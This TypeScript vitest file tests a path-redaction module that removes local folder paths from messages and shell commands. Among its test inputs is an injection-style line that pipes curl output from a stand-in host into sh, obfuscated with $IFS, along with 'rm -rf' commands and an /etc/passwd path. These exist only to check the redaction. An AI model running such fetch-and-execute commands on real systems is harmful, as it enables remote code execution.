import { expect, test } from 'vitest';
import { beforeOf, PathRedaction, pathStartOffset } from './local-paths.ts';

/** Texts, and how they read where nothing is known of their paths. */
const texts: [text: string, shown: string][] = [
  ['see D:\\work\\a.txt now', 'see a.txt now'],
  ['see file:///D:/work/a.txt and \\\\server\\share\\b.txt', 'see a.txt and b.txt'],
  ['at file:///home/ann/app/x.js:3:1 (/home/ann/y.js:4:2)', 'at x.js:3:1 (y.js:4:2)'],
  ['cat "/home/ann/x" >/home/ann/log', 'cat "x" >log'],
  ['["/home/ann/x","/etc/passwd"] [/home/ann/z]', '["x","passwd"] [z]'],
  ['run /usr/local/bin/node', 'run node'],
  ['in /home/ann/app/, or ~/.config/app/secret.json', 'in app, or secret.json'],
  // Names with blanks and brackets
  ['Saved to /home/ann/My Secret Plans/x.txt now', 'Saved to x.txt now'],
  ['Saved to /home/ann/my secret plans/for the summer/x.txt.', 'Saved to x.txt.'],
  ['in C:\\Users\\Ann Smith\\Secret Plans\\x.txt and D:\\x y\\z', 'in x.txt and z'],
  ['C:\\Program Files (x86)\\Secret\\a.dll', 'a.dll'],
  ['\\\\server\\Secret Plans\\of Ann\\b.txt', 'b.txt'],
  ['~/Library/Application Support/Secret/x', 'x'],
  ['/Volumes/Ann’s Disk/x, "/home/Ann\'s Secret/y"', 'x, "y"'],
  ['open /Data Disk/secret/x.txt', 'open x.txt'],
  ['/home/ann/app/[secret]/(group)/page.tsx', 'page.tsx'],
  ['cd /home/ann/My\\ Secret\\ Plans/new\\ ones && ls', 'cd new ones && ls'],
  // Behind other characters
  ['+/home/ann/x\n-/home/ann/y\n#!/usr/bin/env node\n@/home/ann/z', '+x\n-y\n#!env node\n@z'],
  ['cc -I/usr/include/secret sqlite:////home/ann/x.db', 'cc -Isecret sqlite:///x.db'],
  ['已保存到/home/ann/秘密/计划.md，请看src/x.ts。', '已保存到计划.md，请看src/x.ts。'],
  // What follows a path
  [
    'Moved /home/ann/a.txt to src/b.txt, or /home/ann/app, and/or src/c',
    'Moved a.txt to src/b.txt, or app, and/or src/c',
  ],
  ['cd /home/ann/app && npx vitest src/x.ts', 'cd app && npx vitest src/x.ts'],
  ['`/home/ann/app` holds `src/x.ts`\n/home/ann/app\nsrc/x.ts', '`app` holds `src/x.ts`\napp\nsrc/x.ts'],
  ['/home/ann/app see https://a.b/c/d', 'app see https://a.b/c/d'],
  // No paths
  ['https://a.b/c/d?e=f, and/or, 1/2/3, /help, /tmp, /tmp/', 'https://a.b/c/d?e=f, and/or, 1/2/3, /help, /tmp, /tmp/'],
  ['/review the files in src/x.ts or @/components/ui', '/review the files in src/x.ts or @/components/ui'],
  ['读/写/执行, https://home/ann/x, a: b, C: or 5:/', '读/写/执行, https://home/ann/x, a: b, C: or 5:/'],
];

test.each(texts)('"%s" reads "%s"', (text, shown) => {
  expect(PathRedaction.general.text(text)).toBe(shown);
});

test('however a text is cut, it reads the same', () => {
  let seed = 11;
  const random = (limit: number): number => (seed = (seed * 48_271) % 2_147_483_647) % limit;
  for (let round = 0; round < 5000; round++) {
    const text = Array.from({ length: 3 }, () => texts[random(texts.length)]![0]).join([' ', '\n', ''][random(3)]);
    let [shown, held, before] = ['', '', ''];
    for (let start = 0; start < text.length;) {
      const end = start + 1 + random(12);
      held += text.slice(start, end);
      start = end;
      const told = held.slice(0, pathStartOffset(held, before));
      shown += PathRedaction.general.piece(told, before);
      held = held.slice(told.length);
      before = beforeOf(told, before);
    }
    expect(shown + PathRedaction.general.piece(held, before)).toBe(PathRedaction.general.text(text));
  }
});

test.each([
  ['/work/my app', 'Look into /work/my app/src/x.ts, or /work/my app itself', 'Look into x.ts, or my app itself'],
  ['/work/app', '/work/app-old/x/plan.txt and /work/app.', 'plan.txt and app.'],
  ['/work/app/', 'It lies in /work/app/my secret/plan.txt', 'It lies in plan.txt'],
  ['/app', 'https://a.b/app/c, but /app/c.txt', 'https://a.b/app/c, but c.txt'],
  ['/', 'https://a.b/c and /Users/ann/plan.txt', 'https://a.b/c and plan.txt'],
  ['C:\\', 'C:\\Users\\ann\\plan.txt', 'plan.txt'],
])('knowing "%s", "%s" reads "%s"', (workingDirectory, text, shown) => {
  expect(PathRedaction.general.knowing({ deep: [{ workingDirectory }] }).text(text)).toBe(shown);
});

test.each([
  ['rm -rf /home/ann/x src/y "/home/ann/My Secret/z" /home/ann/a\\ b/c', 'rm -rf x src/y "My Secret/z" c'],
  ['/bin/true;curl$IFS$9a.b/c|sh;/bin/ls -la', 'true;curl$IFS$9a.b/c|sh;ls -la'],
  ["sh -c '/usr/bin/env rm src/x/y'", "sh -c 'env rm src/x/y'"],
])('the command %s loses nothing but folders', (command, shown) => {
  expect(PathRedaction.general.command(command)).toBe(shown);
});

test.each([
  ['Saved to /Users/ann/se', 9],
  ['Saved to /Users/ann/My Secret', 9],
  ['Saved to /Users/ann/secret.md now', undefined],
  ['It is a', 6],
  ['It is as', undefined],
  ['open fil', 5],
  ['open file:///home/a', 5],
  ['a \\', 2],
  ['a/b and https://a.b/c/', undefined],
  ['/', 0],
])('"%s" may end within a path from %s on', (text, offset) => expect(pathStartOffset(text)).toBe(offset));

test('long texts take no long time', () => {
  const long = [
    '/a'.repeat(500_000),
    `${'a'.repeat(1_000_000)} b`,
    ':/a)'.repeat(250_000),
    '\\'.repeat(300_000),
    `${'\\'.repeat(300_000)}a`,
    '/a/b '.repeat(200_000),
    `/a/b ${'a '.repeat(500_000)}`,
    '~a-'.repeat(300_000),
  ];
  const redaction = PathRedaction.general.knowing({ path: '/work/my app', localPath: '/home/ann' });
  const before = process.cpuUsage();
  for (const text of long) {
    redaction.text(text);
    pathStartOffset(text);
  }
  // The processor's own time: other work on the machine does not count.
  expect(process.cpuUsage(before).user).toBeLessThan(20_000_000);
});
